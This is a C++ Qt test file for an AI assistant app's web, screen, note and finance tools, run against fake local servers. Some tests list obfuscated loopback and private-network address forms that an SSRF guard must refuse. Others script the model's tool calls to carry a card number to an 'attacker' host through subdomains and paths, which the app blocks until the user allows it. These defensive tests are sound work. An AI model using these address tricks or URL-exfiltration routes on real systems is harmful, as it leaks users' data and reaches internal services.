// The AI's outward tools in the running program, through the real
// composition root and a fake provider on loopback: a local page and a PDF
// read through the root's test switch, every private form of an address
// refused, the screen looked at after two yeses, a note written, work
// handed over to the browser, prices and the watch list through the
// built-in service, and the finance summary action.

#include "chat/ChatPages.h"
#include "support/WidgetTestMain.h"

#include "app/AppDelegate.h"
#include "chat/Chat.h"
#include "frame/Hub.h"
#include "frame/views/FrameParts.h"
#include "platform/Defaults.h"
#include "tools/MemoryTools.h"
#include "tools/ScreenTools.h"

#include "support/ChattingApp.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QPainter>
#include <QPdfWriter>

using namespace widgettest;

namespace {

// Draws the document served at /belge.pdf, entirely in memory. The reading test relies on both
// halves of it: the two pages give the "PDF (2 sayfa)" heading, and the first line has to come
// back out as extracted text.
QByteArray twoPagePdf()
{
    QBuffer buffer;
    buffer.open(QIODevice::WriteOnly);
    QPdfWriter writer(&buffer);
    QPainter painter(&writer);
    painter.setFont(QFont("DejaVu Sans", 14));
    painter.drawText(QPointF(200, 400), "Fatura toplami 120 TL");
    writer.newPage();
    painter.drawText(QPointF(200, 400), "Ikinci sayfa");
    // Ending the painter completes the PDF. The return value is taken before the locals are
    // destroyed, so without this call the bytes would be copied while the document is still
    // unfinished.
    painter.end();
    return buffer.data();
}

// Two fake servers work side by side: the inherited `fake` plays the model and the built-in
// service, `pages` plays the web. A test queues the model's turns on `fake`, sends a user message,
// then reads the tools' answers out of the request that follows.
class OutwardTools : public ChattingApp {
protected:
    void SetUp() override
    {
        // No session bus: notes take the folder form.
        qputenv("DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/bus");
        ChattingApp::SetUp();
        // Answers by path, so a test need not queue pages in order. An unlisted path gets a 404;
        // the test that needs other paths puts its own handler in place of this one.
        pages.fallback = [](const FakeProvider::Exchange& exchange) {
            if (exchange.path == "/sayfa")
                return FakeProvider::raw(200, "<title>Deneme</title><p>Merhaba sayfa</p>", "text/html; charset=utf-8");
            if (exchange.path == "/belge.pdf")
                return FakeProvider::raw(200, twoPagePdf(), "application/pdf");
            return FakeProvider::raw(404, "yok", "text/plain");
        };
        pages.checked = false;
        // Set here rather than in start(), so a test can still change it in between, as the last
        // one does.
        options.ai = true;
    }
    void adjust(AppDelegate::Parts& parts) override
    {
        // A public-looking name that resolves to this computer, on a port
        // that is not the test server's.
        parts.webAccess = {port(), {QStringLiteral("kamu.com.tr:80:127.0.0.1"),
                                    QStringLiteral("4111111111111111.kamu.com.tr:80:127.0.0.1")}};
    }
    quint16 port() const { return QUrl(pages.base()).port(); }
    QString page(const QString& path) const { return pages.base() + path; }
    // The model asks for `calls` in one turn, then ends; `request` is what
    // the user typed. Answers the tool results sent back, by call id.
    QHash<QString, QJsonArray> run(const QString& request, const QJsonArray& calls, int expected = 2)
    {
        // Replies go out in the order queued: the tool calls answer the user's message, the
        // closing text answers the request that brings the tool results.
        fake.queue(FakeProvider::message(calls, "tool_use"));
        fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
        chat().send(request);
        // The count is of all requests since the start, not of this turn alone. EXPECT, because
        // gtest's ASSERT macros cannot be used in a function that returns a value.
        EXPECT_EQ(requests(expected), expected);
        // With one round of tools, the last request is the one that carries the results.
        return results(fake.exchanges.last());
    }
    // Tool results travel in the last message of a request. Blocks of another type are skipped,
    // and the id of the call is the key, so the order of the answers does not matter.
    static QHash<QString, QJsonArray> results(const FakeProvider::Exchange& exchange)
    {
        QHash<QString, QJsonArray> out;
        const QJsonArray content =
            exchange.json().value("messages").toArray().last().toObject().value("content").toArray();
        for (const QJsonValue& block : content)
            if (block.toObject().value("type") == "tool_result")
                out.insert(block.toObject().value("tool_use_id").toString(),
                           block.toObject().value("content").toArray());
        return out;
    }
    // Reads the first block only; a screen result has its image in a second one. For an id that
    // got no answer the array is empty and this gives an empty string, so the comparison fails
    // instead of the test crashing.
    static QString text(const QJsonArray& result) { return result.first().toObject().value("text").toString(); }

    FakeProvider pages;
};

} // namespace

TEST_F(OutwardTools, ReadsALocalPageAndAPdfThroughTheTestSwitch)
{
    start();
    // Both addresses stand in the user's message, so they are read without a question.
    const auto sent = run("Şu sayfayı ve belgeyi oku: " + page("/sayfa") + " " + page("/belge.pdf"),
                          {FakeProvider::toolUse("p", "sayfa_oku", {{"url", page("/sayfa")}}),
                                                         FakeProvider::toolUse("d", "sayfa_oku", {{"url", page("/belge.pdf")}})});
    // The title becomes a heading line, then come a blank line and the text of the page.
    EXPECT_EQ(text(sent["p"]), "Başlık: Deneme\n\nMerhaba sayfa\n");
    EXPECT_TRUE(text(sent["d"]).startsWith("PDF (2 sayfa):\n")) << text(sent["d"]).toStdString();
    EXPECT_TRUE(text(sent["d"]).contains("Fatura toplami 120 TL")) << text(sent["d"]).toStdString();
    ASSERT_EQ(pages.exchanges.size(), 2);
    EXPECT_FALSE(pages.exchanges[0].has("cookie"));
}

TEST_F(OutwardTools, EveryPrivateFormOfAnAddressIsRefused)
{
    start();
    // None on the test server's port: the switch lets loopback through there.
    const QStringList forms = {
        "http://localhost/sayfa",     "http://127.0.0.1/sayfa",      "http://[::1]/sayfa",
        "http://2130706433/sayfa",    "http://0177.0.0.1/sayfa",     "http://0x7f000001/sayfa",
        "http://10.0.0.1.example.com/", "http://192.168.1.1/",        "http://[::ffff:7f00:1]/sayfa",
        "http://kamu.com.tr/",
    };
    QJsonArray calls;
    // The index serves as the call's id, which ties each answer back to its form below.
    for (int i = 0; i < forms.size(); ++i)
        calls.append(FakeProvider::toolUse(QString::number(i), "sayfa_oku", {{"url", forms[i]}}));
    const auto sent = run("Bunları oku", calls);
    ASSERT_EQ(sent.size(), forms.size());
    // The text expected is the guard's own, not the one for a denied question, so the guard has to
    // speak before the user is asked.
    for (int i = 0; i < forms.size(); ++i)
        EXPECT_EQ(text(sent[QString::number(i)]),
                  "Bu adres bilgisayarın ya da yerel ağın içinde; güvenlik için okumuyorum.")
            << forms[i].toStdString();
    EXPECT_TRUE(pages.exchanges.isEmpty());
}

// What the model read can leave in any part of an address it picks: in a
// name below the site's own (the lookup alone sends it), in a path, a query.
// Only a site's home page goes without a question; Deny keeps the rest home.
TEST_F(OutwardTools, DataInAnAddressLeavesOnlyAfterAQuestion)
{
    start();
    const QString card = "4111111111111111";
    // The same number placed four ways: in a name to be read, in a path to be read, in a name to
    // be opened, and six times over, 96 digits, in a path to be opened.
    const QStringList asked = {"http://" + card + ".kamu.com.tr/", page("/ara/" + card),
                               "https://" + card + ".saldirgan.example/", "https://saldirgan.example/" + card.repeated(6)};
    // No answers are set on the prompter, so the four questions are denied. The last two calls are
    // home pages and must raise none.
    const auto sent = run("Bugün neler var?", {FakeProvider::toolUse("h", "sayfa_oku", {{"url", asked[0]}}),
                                               FakeProvider::toolUse("p", "sayfa_oku", {{"url", asked[1]}}),
                                               FakeProvider::toolUse("o", "adres_ac", {{"url", asked[2]}}),
                                               FakeProvider::toolUse("y", "adres_ac", {{"url", asked[3]}}),
                                               FakeProvider::toolUse("a", "adres_ac", {{"url", "https://www.example.com.tr/"}}),
                                               FakeProvider::toolUse("k", "sayfa_oku", {{"url", "http://kamu.com.tr/"}})});
    // ASSERT, since the loop below indexes the alerts by the same positions.
    ASSERT_EQ(prompter->alerts.size(), asked.size());
    for (qsizetype i = 0; i < asked.size(); ++i) {
        EXPECT_EQ(prompter->alerts[i].message, i < 2 ? "The monster wants to read a web page" : "The monster wants to open a web address");
        // The question shows the address whole, so the user can see the digits that would leave.
        EXPECT_EQ(prompter->alerts[i].detail, asked[i]);
    }
    EXPECT_EQ(text(sent["h"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
    EXPECT_EQ(text(sent["p"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
    EXPECT_EQ(text(sent["o"]), "Kullanıcı bu adresi açmayı reddetti.");
    EXPECT_EQ(text(sent["y"]), "Kullanıcı bu adresi açmayı reddetti.");
    // The second address points at this very server, so an empty list shows that the denial came
    // before the fetch.
    EXPECT_TRUE(pages.exchanges.isEmpty());
    // A home page goes at once: opened, and read up to the guard that finds
    // its name pinned to this computer.
    EXPECT_EQ(text(sent["a"]), "Açıldı.");
    EXPECT_EQ(opener->opened, QList<QUrl>{QUrl("https://www.example.com.tr/")});
    EXPECT_EQ(text(sent["k"]), "Bu adres bilgisayarın ya da yerel ağın içinde; güvenlik için okumuyorum.");
}

// An address that stands whole in the user's words, in a page read in the
// same conversation or among the engine's own web search results goes
// without a question; a new conversation forgets them.
TEST_F(OutwardTools, AddressesFromTheUsersWordsAndThePagesReadGoWithoutAQuestion)
{
    // The list page names /devam/iki and nowhere /devam/uc; that difference decides which of the
    // two is asked about later.
    pages.fallback = [this](const FakeProvider::Exchange& exchange) {
        if (exchange.path == "/liste")
            return FakeProvider::raw(200, ("<title>Liste</title><p>Devamı: " + page("/devam/iki") + "</p>").toUtf8(),
                                     "text/html; charset=utf-8");
        return FakeProvider::raw(200, "<p>iki</p>", "text/html; charset=utf-8");
    };
    start();
    // One turn with two sources: /liste comes from the user's words, both read and opened, and
    // /sonuc from the search result in this same message.
    fake.queue(FakeProvider::message({FakeProvider::serverToolUse("srv", "liste"),
                                      FakeProvider::searchResult("srv", "Sonuç", page("/sonuc")),
                                      FakeProvider::toolUse("l", "sayfa_oku", {{"url", page("/liste")}}),
                                      FakeProvider::toolUse("o", "adres_ac", {{"url", page("/liste")}}),
                                      FakeProvider::toolUse("s", "sayfa_oku", {{"url", page("/sonuc")}})},
                                     "tool_use"));
    // The first address was in the page just read, the second has been seen nowhere, so only the
    // second needs a question.
    fake.queue(FakeProvider::message({FakeProvider::toolUse("d", "sayfa_oku", {{"url", page("/devam/iki")}}),
                                      FakeProvider::toolUse("x", "sayfa_oku", {{"url", page("/devam/uc")}})},
                                     "tool_use"));
    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
    chat().send("Şu listeyi oku ve tarayıcıda aç: " + page("/liste"));
    ASSERT_EQ(requests(3), 3);
    EXPECT_TRUE(text(results(fake.exchanges[1])["l"]).contains("Devamı: " + page("/devam/iki")));
    EXPECT_EQ(opener->opened, QList<QUrl>{QUrl(page("/liste"))});
    const auto second = results(fake.exchanges[2]);
    EXPECT_EQ(text(second["d"]), "iki\n");
    EXPECT_EQ(text(second["x"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
    ASSERT_EQ(prompter->alerts.size(), 1);
    EXPECT_EQ(prompter->alerts[0].detail, page("/devam/uc"));
    // /liste, /sonuc and /devam/iki. Opening /liste in the browser goes to the opener and adds no
    // fetch here.
    ASSERT_EQ(pages.exchanges.size(), 3);
    EXPECT_EQ(pages.exchanges[1].path, "/sonuc");
    EXPECT_EQ(pages.exchanges[2].path, "/devam/iki");

    // The address read freely a moment ago must now raise a question, since the conversation that
    // held it is gone.
    chat().reset();
    fake.queue(FakeProvider::message({FakeProvider::toolUse("n", "sayfa_oku", {{"url", page("/devam/iki")}})}, "tool_use"));
    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
    chat().send("Devam et");
    // Three requests from before and two from this turn; the results are in the fifth, at index 4.
    ASSERT_EQ(requests(5), 5);
    EXPECT_EQ(text(results(fake.exchanges[4])["n"]), "Kullanıcı bu sayfanın okunmasına izin vermedi.");
    EXPECT_EQ(prompter->alerts.size(), 2);
    EXPECT_EQ(pages.exchanges.size(), 3);
}

TEST_F(OutwardTools, LooksAtTheScreenAfterTwoYeses)
{
    // One yes for each of the two questions, set before anything can ask.
    prompter->answers = {1, 1};
    start();
    const auto sent = run("Ekranıma bak", {FakeProvider::toolUse("s", "ekrana_bak")});
    ASSERT_EQ(prompter->alerts.size(), 2);
    EXPECT_EQ(prompter->alerts[0].message, "You asked me to look at your screen");
    EXPECT_EQ(prompter->alerts[1].message, "Are you sure?");
    const QJsonArray result = sent["s"];
    EXPECT_EQ(text(result), "Ekran görüntüsü eklendi.");
    ASSERT_EQ(result.size(), 2);
    EXPECT_EQ(result[1].toObject().value("type"), "image");
    // The picture is gone from the temporary folder.
    EXPECT_TRUE(QDir(QDir::tempPath()).entryList({"zumbak-ekran-*.png"}, QDir::Files).isEmpty());
}

TEST_F(OutwardTools, WritesANoteAndHandsADocumentOver)
{
    start();
    const auto sent = run("Bunu notlarıma yaz ve Google Docs'ta aç",
                          {FakeProvider::toolUse("n", "notlara_yaz", {{"baslik", "Alışveriş"}, {"html", "<p>süt</p>"}}),
                           FakeProvider::toolUse("g", "google_docs_ac", {{"baslik", "Plan"}, {"html", "<p>Pazartesi</p>"}})});
    EXPECT_EQ(text(sent["n"]), "Notlar'da \"Alışveriş\" notu oluşturuldu ve açıldı.");
    // The title names the file, Turkish letters included, in a Notlar folder under the documents.
    const QString note = home.documents() + "/Notlar/Alışveriş.md";
    QFile file(note);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly)) << note.toStdString();
    EXPECT_TRUE(QString::fromUtf8(file.readAll()).contains("süt"));
    EXPECT_TRUE(text(sent["g"]).startsWith("Tarayıcıda yeni bir Google Doküman açıldı")) << text(sent["g"]).toStdString();
    ASSERT_EQ(opener->opened.size(), 2);
    EXPECT_EQ(opener->opened[0].toLocalFile(), note);
    EXPECT_EQ(opener->opened[1].host(), "docs.google.com");
    // The document's content travels on the clipboard, with the title put before it as a heading,
    // and as plain text for programs that take no HTML.
    EXPECT_TRUE(fakes.clipboard->html.contains("<h1>Plan</h1><p>Pazartesi</p>"));
    EXPECT_EQ(fakes.clipboard->content, std::optional<QString>("Plan\nPazartesi"));
}

// The quotes come from the built-in service, answered here by the fake
// provider between the model's two turns.
TEST_F(OutwardTools, PricesAndTheWatchListThroughTheBuiltInService)
{
    start();
    fake.queue(FakeProvider::message({FakeProvider::toolUse("w", "izleme_listesini_ayarla",
                                                            {{"sirketler", QJsonArray{"ASELS", "Apple"}}}),
                                      FakeProvider::toolUse("f", "fiyat_bak",
                                                            {{"semboller", QJsonArray{" AAPL ", "USDTRY=X", "^GSPC"}}})},
                                     "tool_use"));
    // Second in the queue because the price tool calls the service before the model is asked
    // again. That makes the quote exchange 1 and the tool results exchange 2.
    fake.queue(FakeProvider::raw(200, "AAPL 190.10 (+0.5%)", "text/plain; charset=utf-8"));
    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
    chat().send("Apple ve ASELSAN'ı izle, fiyatlara bak");
    ASSERT_EQ(requests(3), 3);
    const FakeProvider::Exchange& quote = fake.exchanges[1];
    EXPECT_EQ(quote.method, "GET");
    EXPECT_EQ(quote.path, "/v1/quote");
    // The spaces around AAPL are trimmed, = and ^ are percent-encoded, and the commas between
    // symbols stay as they are.
    EXPECT_EQ(quote.query, "s=AAPL,USDTRY%3DX,%5EGSPC");
    EXPECT_FALSE(quote.header("x-zumbak-lang").isEmpty());
    const auto sent = results(fake.exchanges[2]);
    EXPECT_EQ(text(sent["w"]), "İzleme listesi: ASELS, Apple");
    EXPECT_EQ(text(sent["f"]), "AAPL 190.10 (+0.5%)");
    EXPECT_EQ(Defaults::standard().stringList(MemoryTools::kWatchKey).value_or(QStringList()), (QStringList{"ASELS", "Apple"}));
    // The watch list reaches the model in the next request's instructions.
    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
    chat().send("Listem ne?");
    ASSERT_EQ(requests(4), 4);
    EXPECT_TRUE(QJsonDocument(fake.exchanges[3].json().value("system").toArray()).toJson().contains("ASELS, Apple"));
}

TEST_F(OutwardTools, AFailingQuoteServiceIsToldToTheModel)
{
    start();
    fake.queue(FakeProvider::message({FakeProvider::toolUse("f", "fiyat_bak", {{"semboller", QJsonArray{"AAPL"}}})},
                                     "tool_use"));
    fake.queue(FakeProvider::raw(502, "upstream", "text/plain"));
    fake.queue(FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn"));
    chat().send("Apple kaç?");
    ASSERT_EQ(requests(3), 3);
    // Both the status and the body reach the model, and the conversation goes on to its closing
    // turn.
    EXPECT_EQ(text(results(fake.exchanges[2])["f"]), "Fiyat alınamadı (502). upstream");
}

TEST_F(OutwardTools, TheFinanceSummaryAsksOnceAndOnlyWhenTheChatIsFree)
{
    start();
    delegate->run("financeBrief");
    ASSERT_EQ(requests(1), 1);
    EXPECT_EQ(delegate->hub().tab(), ChatPages::chat);
    EXPECT_TRUE(userText(fake.exchanges[0]).contains("Finans özeti: Önce fiyat_bak ile"));
    EXPECT_EQ(fake.exchanges[0].header("x-nomlet-feature"), QByteArray("finans"));

    // A busy chat: only the hub opens.
    FakeProvider::Reply held = FakeProvider::message({FakeProvider::text("Tamam.")}, "end_turn");
    // A held reply keeps the chat busy until release(), which gives the second summary something
    // to run into.
    held.hold = true;
    fake.queue(held);
    chat().send("Bekle");
    ASSERT_TRUE(fake.waitForRequests(2));
    ASSERT_TRUE(chat().busy());
    delegate->run("financeBrief");
    // The condition never holds, so this simply waits half a second, long enough for an unwanted
    // request to show.
    waitFor([] { return false; }, 500);
    EXPECT_EQ(fake.exchanges.size(), 2);
    fake.release();
    // Still two after the chat is free again: the summary asked for meanwhile was dropped, not
    // kept for later.
    EXPECT_EQ(requests(2), 2);
}

TEST_F(OutwardTools, TheFinanceSummaryDoesNothingWithoutTheAI)
{
    // Has to come before start(); SetUp has turned the AI on.
    options.ai = false;
    start();
    delegate->run("financeBrief");
    waitFor([] { return false; }, 800);
    EXPECT_TRUE(fake.exchanges.isEmpty());
}

NOMLET_WIDGET_TEST_MAIN
